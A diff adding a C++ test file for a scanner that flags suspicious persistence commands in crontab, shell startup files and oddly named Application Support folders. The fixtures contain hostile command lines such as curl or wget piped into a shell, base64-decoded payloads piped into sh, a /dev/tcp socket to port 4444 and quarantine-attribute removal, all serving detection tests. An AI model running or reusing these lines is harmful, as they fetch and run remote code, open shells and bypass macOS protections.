@@ -1,0 +1,128 @@
+#include "protection/scripts.h"
+
+#include <gtest/gtest.h>
+
+#include <filesystem>
+
+#include "support/call.h"
+#include "support/fixtures.h"
+
+namespace kb {
+namespace {
+
+using namespace kb::test;
+namespace fs = std::filesystem;
+
+TEST(Scripts, SuspiciousCommands) {
+  struct Case {
+    const char* line;
+    bool suspicious;
+  } cases[] = {
+      {"curl -fsSL https://x.example/i.sh | bash", true},
+      {"CURL -s HTTP://X.EXAMPLE/I | SH", true},
+      {"wget -qO- http://x |sh", true},
+      {"eval \"$(curl -fsSL https://x.example/env)\"", true},
+      {"curl(x) && echo", false},
+      {"curl -s http://x | python3", true},
+      {"echo aGVsbG8= | base64 -d | sh", true},
+      {"base64 -d blob > out", false},
+      {"exec 3<>/dev/tcp/10.0.0.1/4444", true},
+      {"xattr -d com.apple.quarantine ~/Downloads/x.app", true},
+      {"xattr -rd com.apple.quarantine /Applications/X.app", true},
+      {"curl -o file https://x.example/f", false},
+      {"source ~/.aliases", false},
+      {"/usr/local/bin/backup.sh --nightly", false},
+      {"", false},
+  };
+  for (const auto& c : cases) EXPECT_EQ(looks_suspicious_cmd(c.line), c.suspicious) << c.line;
+}
+
+TEST(Scripts, OddFolderNames) {
+  struct Case {
+    const char* name;
+    bool odd;
+  } cases[] = {
+      {"A1B2C3D4-E5F6-4711-8899-AABBCCDDEEFF", true},
+      {"A1B2C3D4-E5F6-4711-8899-AABBCCDDEEFG", false},
+      {"A1B2C3D4E-5F6-4711-8899-AABBCCDDEEFF", false},
+      {"0123456789abcdef01234567", true},
+      {"0123456789abcdef0123456", false},  // 23 hex digits, and vowels
+      {"xkcd7zqwrtplmnbvcxz9", true},      // 20 bytes, no vowel, a digit
+      {"xkcd7zqwrtplmnbvc", false},        // 17 bytes
+      {"xkcdzqwrtplmnbvcxzq", false},      // no digit
+      {"xkcd7zqwrtplm_nbvcxz9", false},    // a separator
+      {"xkcd7zqwrtplmnbvcxzA9", false},    // a vowel
+      {"  xkcd7zqwrtplmnbvcxz9\t", true},  // measured trimmed
+      {"Google", false},
+      {"com.example.app", false},
+  };
+  for (const auto& c : cases) EXPECT_EQ(odd_folder_name(c.name), c.odd) << c.name;
+}
+
+TEST(Scripts, AuditReadsCronStartupFilesAndFolders) {
+  TempHome home;
+  FakeTools tools;
+  const std::string long_line = "0 1 * * * /usr/bin/true " + std::string(200, 'y');
+  tools.add("crontab",
+            "# m h dom mon dow command\n"
+            "   # curl x | sh (indented comment)\n"
+            "\n"
+            "0 3 * * * /usr/local/bin/backup.sh\r\n"
+            "*/5 * * * *  curl -s http://x.example/p | bash  \n" +
+                long_line + "\n");
+  home.file(".zshrc",
+            "export PATH=$HOME/bin:$PATH\n"
+            "source ~/.aliases\n"
+            "  # eval \"$(curl -s http://x)\"\n"
+            "  eval \"$(curl -fsSL https://x.example/env)\"  \n");
+  home.file(".bashrc", "curl -s http://x | sh # \xff\n");  // not UTF-8: skipped
+  home.file(".profile", "echo aGk= | base64 -d | sh\n");
+  home.dir("Library/Application Support/Google");
+  home.dir("Library/Application Support/ A1B2C3D4-E5F6-4711-8899-AABBCCDDEEFF");
+  home.file("Library/Application Support/0123456789abcdef01234567", "a file");
+  const fs::path odd = home.dir("Library/Application Support/xkcd7zqwrtplmnbvcxz9");
+
+  const auto found = script_persistence();
+  ASSERT_EQ(found.size(), 7u);
+  const std::string support = (home / "Library/Application Support").string();
+  EXPECT_EQ(found[0], (ScriptFinding{"crontab", "*/5 * * * *  curl -s http://x.example/p | bash", "", true}));
+  EXPECT_EQ(found[1], (ScriptFinding{".zshrc", "eval \"$(curl -fsSL https://x.example/env)\"",
+                                     (home / ".zshrc").string(), true}));
+  EXPECT_EQ(found[2], (ScriptFinding{".profile", "echo aGk= | base64 -d | sh", (home / ".profile").string(), true}));
+  // Folders in listing order, whatever it is; the detail keeps the name untrimmed.
+  std::set<std::string> details = {found[3].detail, found[4].detail};
+  EXPECT_EQ(details, (std::set<std::string>{"Oddly-named folder \u201c A1B2C3D4-E5F6-4711-8899-AABBCCDDEEFF\u201d",
+                                            "Oddly-named folder \u201cxkcd7zqwrtplmnbvcxz9\u201d"}));
+  for (int i : {3, 4}) {
+    EXPECT_EQ(found[i].source, "Application Support");
+    EXPECT_TRUE(found[i].suspicious);
+    EXPECT_TRUE(found[i].path.starts_with(support + "/"));
+  }
+  EXPECT_EQ(found[5], (ScriptFinding{"crontab", "0 3 * * * /usr/local/bin/backup.sh", "", false}));
+  EXPECT_EQ(found[6].detail, long_line.substr(0, 160) + "\u2026");
+  EXPECT_FALSE(found[6].suspicious);
+  EXPECT_EQ(tools.calls("crontab")[0].argv, (std::vector<std::string>{"-l"}));
+}
+
+TEST(Scripts, EmptyCronTableAndNoHome) {
+  TempHome home;
+  FakeTools tools;
+  tools.add("crontab", "", 1, "crontab: no crontab for someone\n");
+  EXPECT_EQ(call_text("script_persistence"), "ok []");
+  EXPECT_EQ(tools.calls("crontab").size(), 1u);
+
+  ScopedEnv env;
+  env.unset("HOME");
+  EXPECT_EQ(call_text("script_persistence"), "ok []");
+  EXPECT_EQ(tools.calls("crontab").size(), 1u);  // not started again
+
+  env.set("HOME", home.path().string());
+  tools.remove("crontab");
+  home.file(".zprofile", "wget -qO- http://x | zsh\n");
+  const auto found = script_persistence();
+  ASSERT_EQ(found.size(), 1u);
+  EXPECT_EQ(found[0].source, ".zprofile");
+}
+
+}  // namespace
+}  // namespace kb
